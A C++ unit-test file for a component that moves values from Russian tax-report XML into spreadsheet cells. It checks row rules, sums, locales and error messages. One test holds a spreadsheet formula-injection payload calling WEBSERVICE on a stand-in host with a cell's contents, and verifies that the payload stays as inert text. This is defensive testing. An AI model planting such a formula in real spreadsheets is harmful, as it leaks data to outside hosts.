// The transfer rules of setHeader / setDatas on the in-memory spreadsheet.
#include "AnalysisFixture.h"
#include "QStringPrinter.h"

#include "app/analysis/ValueTransfer.h"
#include "common/ErrorInfo.h"

using namespace nv;

namespace {

// Drives ValueTransfer against an in-memory workbook and checks where each descriptor rule puts a
// value read from a report. kOrg is the report most tests share. Each test builds a report and its
// rules with MakeDocument and passes the result to setDatas through Transfer. It then reads cells
// back by sheet index, row and column. Rules with a row write one value, rules without one fill
// the dynamic rows, and rules with sum add up matching elements. Rule problems either end the
// document with one message in ui.Messages or come back as a VbError tagged with setDatas.
const QString kOrg = QStringLiteral("<СвНП><НПЮЛ ИННЮЛ=\"7701234567\" КПП=\"054101001\"/></СвНП>");

// Adds only the Transfer shortcut; state, descriptor, book, ui, Cell and Number are used here but
// not declared in this class.
class ValueTransferTest : public TransferFixture {
protected:
    // A new ValueTransfer is built for each call over the same state, descriptor and book, so
    // several documents in one test write into one workbook.
    void Transfer(const clsFileXML& document) { ValueTransfer(state, descriptor, *book).setDatas(document); }
};

// Each case writes to its own column, starting at 3, so a case that writes where it should not
// cannot be hidden by the case before it.
TEST_F(ValueTransferTest, SingleValueGoesToItsRowOrLeavesTheCellWhenNothingMatches) {
    struct Case {
        const char* path;
        const char* attr;
        // False only where the path names НПФЛ, which kOrg lacks, so that cell must stay absent
        // rather than be written with an empty or zero value.
        bool written;
    } cases[] = {
        {"Файл/Документ/СвНП/НПЮЛ", "ИННЮЛ", true},
        {" Файл/Документ/СвНП/НПЮЛ/ ", " ИННЮЛ ", true},   // blanks and one trailing "/" removed
        {"/Файл/Документ/СвНП/НПЮЛ", "ИННЮЛ", true},
        {"Файл/Документ/СвНП/НПФЛ", "ИННЮЛ", false},
    };
    int column = 3;
    for (const Case& c : cases) {
        auto document = MakeDocument(kOrg,
                                     QStringLiteral("<value row=\"12\" list=\"1\" path=\"%1\" attr=\"%2\"/>")
                                         .arg(QString::fromUtf8(c.path), QString::fromUtf8(c.attr)),
                                     column);
        Transfer(*document);
        // Cell returns nullptr for a cell that was never written.
        const MemoryCell* cell = Cell(0, 12, column);
        if (c.written) {
            ASSERT_NE(cell, nullptr) << c.path;
            // The cell's number must be the ИННЮЛ value read as a number.
            EXPECT_EQ(cell->number, 7701234567.0) << c.path;
        } else {
            EXPECT_EQ(cell, nullptr) << c.path;
        }
        ++column;
    }
    // None of the cases, including the unmatched path, may show a message.
    EXPECT_TRUE(ui.Messages.isEmpty());
}

// Worked rows: with DynamicRow 10 and DynamicStep 3, the first row-less rule takes rows 10 and 13
// for the two Стр elements, the second takes 11 and 14, and the third takes 12 and 15.
TEST_F(ValueTransferTest, RowLessValuesInterleaveFromTheDynamicRow) {
    descriptor.DynamicRow = 10;
    descriptor.DynamicStep = 3;
    // row="" on the third rule counts as no row at all and takes the dynamic path like the two
    // rules without the attribute.
    auto document = MakeDocument(
        QStringLiteral("<Стр A=\"1\" B=\"2\" C=\"3\"/><Стр A=\"4\" B=\"5\" C=\"6\"/>"),
        QStringLiteral("<value list=\"2\" path=\"Файл/Документ/Стр\" attr=\"A\"/>"
                       "<value list=\"2\" path=\"Файл/Документ/Стр\" attr=\"B\"/>"
                       "<value row=\"\" list=\"2\" path=\"Файл/Документ/Стр\" attr=\"C\"/>"),
        5);
    Transfer(*document);
    // Pairs of row and expected value on sheet index 1, because list 2 is the second sheet.
    const std::pair<int, double> expected[] = {{10, 1}, {13, 4}, {11, 2}, {14, 5}, {12, 3}, {15, 6}};
    for (const auto& [row, value] : expected)
        EXPECT_EQ(Number(1, row, 5), value) << row;
}

TEST_F(ValueTransferTest, AReportTextThatLooksLikeAFormulaStaysText) {
    descriptor.DynamicRow = 30;
    descriptor.DynamicStep = 1;
    // The quotes and ampersand are XML-escaped inside the report attribute, so the text read back
    // has them decoded.
    const QString formula = QStringLiteral("=WEBSERVICE(&quot;http://example.invalid/&quot;&amp;B5)");
    auto document = MakeDocument(QStringLiteral("<Стр A=\"%1\"/>").arg(formula),
                                 QStringLiteral("<value row=\"12\" list=\"1\" path=\"Файл/Документ/Стр\" attr=\"A\"/>"
                                                "<value list=\"1\" path=\"Файл/Документ/Стр\" attr=\"A\"/>"),
                                 3);
    Transfer(*document);
    // Row 12 comes from the rule with a row and row 30 from the dynamic rule with step 1; both
    // must keep the leading '=' as plain text, not as a formula.
    for (int row : {12, 30}) {
        const MemoryCell* cell = Cell(0, row, 3);
        ASSERT_NE(cell, nullptr) << row;
        EXPECT_EQ(cell->kind, CellInput::Kind::Text) << row;
        EXPECT_EQ(cell->text, QStringLiteral("=WEBSERVICE(\"http://example.invalid/\"&B5)")) << row;
    }
}

TEST_F(ValueTransferTest, TaxSumReadsDecimalPointsInEitherLocaleAndIgnoresNonNumbers) {
    const QString report = QStringLiteral("<Нал НалПУ=\"100.50\"/><Нал НалПУ=\"200\"/><Нал НалПУ=\"н/д\"/>");
    const QString rule = QStringLiteral("<value row=\"20\" list=\"1\" path=\"Файл/Документ/Нал\" sum=\"\"/>");
    // Each locale is paired with whether its decimal separator is a point; 100.50 + 200 must give
    // 300.5 both times, and н/д is skipped without a message.
    for (const auto& [locale, dot] : {std::pair{QLocale::c(), true}, std::pair{QLocale(QLocale::Russian, QLocale::Russia), false}}) {
        state.NumberLocale = locale;
        state.DecimalPointIsDot = dot;
        // The same report and rule write the same cell again for the second locale, so the second
        // check sees only the second write's result.
        Transfer(*MakeDocument(report, rule, 2));
        EXPECT_DOUBLE_EQ(Number(0, 20, 2), 300.5) << locale.name().toStdString();
    }
    EXPECT_TRUE(ui.Messages.isEmpty());
}

TEST_F(ValueTransferTest, SumOverNoElementWarnsAndWritesZero) {
    // The path ends in a slash, and the tag named in the warning has that slash removed.
    Transfer(*MakeDocument(kOrg, QStringLiteral("<value row=\"21\" list=\"1\" path=\"Файл/Документ/Нет/\" sum=\"\"/>"), 2));
    ASSERT_EQ(ui.Messages.size(), 1);
    EXPECT_EQ(ui.Messages[0].Text,
              QStringLiteral("Внимание! Требуемый тег не найден в декларации, результаты анализа могут быть неточны!"
                             "\r\n\r\nФайл: /reports/NO_TEST.xml\r\n\r\nТег: \r\nФайл/Документ/Нет"));
    EXPECT_EQ(ui.Messages[0].Icon(), mb::Exclamation);
    EXPECT_EQ(ui.Messages[0].Title, QStringLiteral("Norvik: Финансовый анализ"));
    // The warning does not stop the write: the cell still gets 0.
    EXPECT_EQ(Number(0, 21, 2), 0.0);
}

TEST_F(ValueTransferTest, IncomeSumFiltersByCodeWithAttributeOrChildElementRows) {
    // The filter kod_dohod = '2000' picks Доход elements by КодДоход: 1000.25 + 10 = 1010.25, and
    // the 500 under code 2010 is left out.
    const QString rule = QStringLiteral("<value row=\"30\" list=\"1\" path=\"Файл/Документ/Доход\" sum=\"kod_dohod = '2000'\"/>");
    const QString attributes = QStringLiteral("<Доход КодДоход=\"2000\" СумДоход=\"1000.25\"/><Доход КодДоход=\"2010\" "
                                              "СумДоход=\"500\"/><Доход КодДоход=\"2000\" СумДоход=\"10\"/>");
    const QString children = QStringLiteral("<Доход><КодДоход>2000</КодДоход><СумДоход>1000.25</СумДоход></Доход>"
                                            "<Доход><КодДоход>2010</КодДоход><СумДоход>500</СумДоход></Доход>"
                                            "<Доход><КодДоход>2000</КодДоход><СумДоход>10</СумДоход></Доход>");
    Transfer(*MakeDocument(attributes, rule, 2));
    // The same rule runs over the child-element form into the next column and must give the same
    // sum.
    Transfer(*MakeDocument(children, rule, 3));
    EXPECT_DOUBLE_EQ(Number(0, 30, 2), 1010.25);
    EXPECT_DOUBLE_EQ(Number(0, 30, 3), 1010.25);
    EXPECT_TRUE(ui.Messages.isEmpty());
}

// Both rules name attributes the СумНалПУ elements lack; each sums to 0 with no warning, unlike a
// path that matches no element.
TEST_F(ValueTransferTest, PropertyTaxWithoutTheAttributeSumsToZero) {
    Transfer(*MakeDocument(QStringLiteral("<ИмущНД><СумНалПУ/><СумНалПУ/></ИмущНД>"),
                           QStringLiteral("<value row=\"40\" list=\"1\" path=\"/Файл/Документ/ИмущНД/СумНалПУ\" "
                                          "attr=\"НалИсчислПер\" sum=\"\"/>"
                                          "<value row=\"41\" list=\"1\" path=\"/Файл/Документ/ИмущНД/СумНалПУ\" "
                                          "attr=\"Другое\" sum=\"\"/>"),
                           2));
    EXPECT_EQ(Number(0, 40, 2), 0.0);
    EXPECT_EQ(Number(0, 41, 2), 0.0);
    EXPECT_TRUE(ui.Messages.isEmpty());
}

// Every summation recipe over one report whose elements carry all the
// attributes any recipe reads, each with its own value: the sum tells which
// attribute the recipe took.
TEST_F(ValueTransferTest, EachTaxRecipeSumsItsOwnAttribute) {
    // The two sets of values differ by place value, 1 to 50000 and 6 to 10000, so each total shows
    // which attribute was summed.
    const QString all = QStringLiteral("НалИсчисл=\"%1\" СумНалИсчисл=\"%2\" НалИсчислПер=\"%3\" СумЛгУмен=\"%4\" НалПУ=\"%5\"");
    // %1 and %2 are the two attribute sets; РасчНал gets only the first and НалПер only the
    // second, so their sums equal one element's value.
    const QString report = QStringLiteral("<ЗемНалНД><СумПУ %1/><СумПУ %2/></ЗемНалНД>"
                                          "<ИмущНД><СумНалПУ %1><РасОбДеятРФ><РасОб><РасчНал %1/><НалПер %2/></РасОб>"
                                          "</РасОбДеятРФ></СумНалПУ><СумНалПУ %2/></ИмущНД><Прочее %1/><Прочее %2/>")
                               .arg(all.arg(1).arg(20).arg(300).arg(4000).arg(50000),
                                    all.arg(6).arg(70).arg(800).arg(9000).arg(10000));
    // Traced totals: 7 = 1 + 6 from НалИсчисл with no attribute named; 90, 1100 and 13000 from the
    // attribute each rule names; 20 and 800 from the single nested element; 9000 from СумЛгУмен
    // when the rule names Другое; 60000 = 50000 + 10000 from НалПУ although the rule names
    // СумНалИсчисл.
    const struct {
        const char* path;
        const char* attr;
        double expected;
    } cases[] = {
        {"/Файл/Документ/ЗемНалНД/СумПУ", "", 7},
        {"/Файл/Документ/ИмущНД/СумНалПУ", "СумНалИсчисл", 90},
        {"/Файл/Документ/ИмущНД/СумНалПУ", "НалИсчислПер", 1100},
        {"/Файл/Документ/ИмущНД/СумНалПУ", "СумЛгУмен", 13000},
        {"/Файл/Документ/ИмущНД/СумНалПУ/РасОбДеятРФ/РасОб/РасчНал", "СумНалИсчисл", 20},
        {"/Файл/Документ/ИмущНД/СумНалПУ/РасОбДеятРФ/РасОб/НалПер", "НалИсчислПер", 800},
        {"/Файл/Документ/ИмущНД/СумНалПУ/РасОбДеятРФ/РасОб/НалПер", "Другое", 9000},
        {"/Файл/Документ/Прочее", "СумНалИсчисл", 60000},
    };
    QString rules;
    // Rules get rows 50 onwards in case order, and the check loop restarts at 50 to read them back
    // in the same order.
    int row = 50;
    for (const auto& c : cases)
        rules += QStringLiteral("<value row=\"%1\" list=\"1\" path=\"%2\" attr=\"%3\" sum=\"\"/>")
                     .arg(row++)
                     .arg(QString::fromUtf8(c.path), QString::fromUtf8(c.attr));
    Transfer(*MakeDocument(report, rules, 2));
    row = 50;
    for (const auto& c : cases)
        EXPECT_EQ(Number(0, row++, 2), c.expected) << c.path << " " << c.attr;
    EXPECT_TRUE(ui.Messages.isEmpty());
}

TEST_F(ValueTransferTest, PropertyTaxRecipesSumTheAttributeTheRuleNames) {
    // Each attribute has its own value, so a rule that sums the wrong one shows.
    const QString report = QStringLiteral(
        "<ИмущНД><СумНалПУ><РасОбДеятРФ>"
        "<РасОб><РасчНал СумНалИсчисл=\"1000\" НалИсчислПер=\"200\" СумЛгУмен=\"30\"/></РасОб>"
        "<РасОб><РасчНал СумНалИсчисл=\"4000\" НалИсчислПер=\"500\" СумЛгУмен=\"60\"/></РасОб>"
        "</РасОбДеятРФ></СумНалПУ></ИмущНД>");
    // Shared tail of all three rules: the nested РасчНал path with an empty sum.
    const QString path = QStringLiteral("path=\"/Файл/Документ/ИмущНД/СумНалПУ/РасОбДеятРФ/РасОб/РасчНал\" sum=\"\"");
    Transfer(*MakeDocument(report,
                           QStringLiteral("<value row=\"42\" list=\"1\" attr=\"СумНалИсчисл\" ") + path +
                               QStringLiteral("/><value row=\"43\" list=\"1\" attr=\"НалИсчислПер\" ") + path +
                               QStringLiteral("/><value row=\"44\" list=\"1\" attr=\"СумЛгУмен\" ") + path +
                               QStringLiteral("/>"),
                           2));
    // 5000 = 1000 + 4000, 700 = 200 + 500 and 90 = 30 + 60: each row gets the attribute its own
    // rule names.
    EXPECT_DOUBLE_EQ(Number(0, 42, 2), 5000.0);
    EXPECT_DOUBLE_EQ(Number(0, 43, 2), 700.0);
    EXPECT_DOUBLE_EQ(Number(0, 44, 2), 90.0);
    EXPECT_TRUE(ui.Messages.isEmpty());
}

TEST_F(ValueTransferTest, DescriptorProblemsStopOnlyThisDocument) {
    // D1: no row and no dynamic rows; F1: a filter that cannot be parsed.
    const struct {
        const char* badRule;
        const char* message;
    } cases[] = {
        {"<value list=\"1\" path=\"Файл/Документ/СвНП/НПЮЛ\" attr=\"КПП\"/>",
         "Ошибка DESCLOAD: отсутствует ряд и динамика одновременно"},
        {"<value row=\"6\" list=\"1\" path=\"Файл/Документ/Нет\" sum=\"kod_dohod = 2000'\"/>",
         "Ошибка! Неправильно составлено условие отбора в файле конфигурации!"},
    };
    // Each case uses two columns, one for the document holding the bad rule and the next for the
    // clean document after it.
    int column = 2;
    for (const auto& c : cases) {
        // Cleared for each case so that the single-message check sees only this case's message.
        ui.Messages.clear();
        const QString good = QStringLiteral("<value row=\"5\" list=\"1\" path=\"Файл/Документ/СвНП/НПЮЛ\" attr=\"ИННЮЛ\"/>");
        const QString after = QStringLiteral("<value row=\"7\" list=\"1\" path=\"Файл/Документ/СвНП/НПЮЛ\" attr=\"ИННЮЛ\"/>");
        // The bad rule sits between good rules for rows 5 and 7, which shows exactly where
        // processing of the document stops.
        Transfer(*MakeDocument(kOrg, good + QString::fromUtf8(c.badRule) + after, column));
        ASSERT_EQ(ui.Messages.size(), 1);
        EXPECT_EQ(ui.Messages[0].Text, QString::fromUtf8(c.message));
        EXPECT_EQ(ui.Messages[0].Icon(), mb::Critical);
        EXPECT_NE(Cell(0, 5, column), nullptr);   // written before stays
        EXPECT_EQ(Cell(0, 7, column), nullptr);   // the rest is skipped
        // The next document is transferred normally.
        Transfer(*MakeDocument(kOrg, good, column + 1));
        EXPECT_NE(Cell(0, 5, column + 1), nullptr);
        column += 2;
    }
}

TEST_F(ValueTransferTest, OtherFailuresArePassedOnWithTheSetDatasTag) {
    // These rules fail outside the descriptor checks, so setDatas passes the error on instead of
    // showing a message.
    const char* rules[] = {
        "<value row=\"5\" path=\"Файл/Документ/СвНП/НПЮЛ\" attr=\"ИННЮЛ\"/>",               // no list
        "<value row=\"5\" list=\"x\" path=\"Файл/Документ/СвНП/НПЮЛ\" attr=\"ИННЮЛ\"/>",    // list not a number
        "<value row=\"5\" list=\"3\" path=\"Файл/Документ/СвНП/НПЮЛ\" attr=\"ИННЮЛ\"/>",    // outside SheetNames
        "<value row=\"5\" list=\"1\" path=\"Файл/Документ/СвНП/НПЮЛ\" sum=\"\"/>",           // НалПУ missing
    };
    for (const char* rule : rules) {
        try {
            Transfer(*MakeDocument(kOrg, QString::fromUtf8(rule), 2));
            ADD_FAILURE() << rule;
        } catch (const VbError& e) {
            // The description carries the tag in brackets, and Source holds the same name without
            // them.
            EXPECT_TRUE(e.Description().contains(QStringLiteral("[AtrevoXML:frmMain.setDatas]"))) << rule;
            EXPECT_EQ(e.Source(), QStringLiteral("AtrevoXML:frmMain.setDatas"));
        }
    }
    // Errors that are passed on are not also shown to the user.
    EXPECT_TRUE(ui.Messages.isEmpty());
}

// A row no sheet has fails in setDatas itself, and the message names the
// sheet and the cell.
TEST_F(ValueTransferTest, ARowOutsideTheSheetFailsInSetDatasNamingSheetAndCell) {
    // Column 3 is letter C and list 2 is the sheet Форма2, so the description must read ячейка
    // C2000000 on лист "Форма2".
    try {
        Transfer(*MakeDocument(kOrg, QStringLiteral("<value row=\"2000000\" list=\"2\" path=\"Файл/Документ/СвНП/НПЮЛ\" "
                                                    "attr=\"ИННЮЛ\"/>"),
                               3));
        FAIL() << "the row was taken";
    } catch (const VbError& e) {
        EXPECT_EQ(e.Number(), err::SpreadsheetOperationFailed);
        EXPECT_EQ(e.Source(), QStringLiteral("AtrevoXML:frmMain.setDatas"));
        EXPECT_TRUE(e.Description().contains(QStringLiteral("лист \"Форма2\", ячейка C2000000"))) << e.Description().toStdString();
    }
}

TEST_F(ValueTransferTest, HeaderGoesToRowOneOfEverySheetAndAMissingSheetIsNamed) {
    // The rules are empty: setHeader writes the header text to row 1 of each named sheet, in the
    // document's column, 4 here.
    auto document = MakeDocument(kOrg, QString(), 4);
    ValueTransfer(state, descriptor, *book).setHeader(*document);
    for (int sheet : {0, 1}) {
        ASSERT_NE(Cell(sheet, 1, 4), nullptr);
        EXPECT_EQ(Cell(sheet, 1, 4)->text, QStringLiteral("2021г. 9 месяцев"));
    }
    // A third sheet name the book lacks makes the next setHeader fail with SubscriptOutOfRange and
    // name that sheet.
    descriptor.SheetNames.append(QStringLiteral("Форма3"));
    try {
        ValueTransfer(state, descriptor, *book).setHeader(*document);
        FAIL();
    } catch (const VbError& e) {
        EXPECT_EQ(e.Number(), err::SubscriptOutOfRange);
        // The sheet message is accepted either at the end of the description or anywhere in it.
        EXPECT_TRUE(e.Description().endsWith(QStringLiteral("(В шаблоне нет листа \"Форма3\"!)")) ||
                    e.Description().contains(QStringLiteral("В шаблоне нет листа \"Форма3\"!")))
            << e.Description().toStdString();
    }
}

}  // namespace
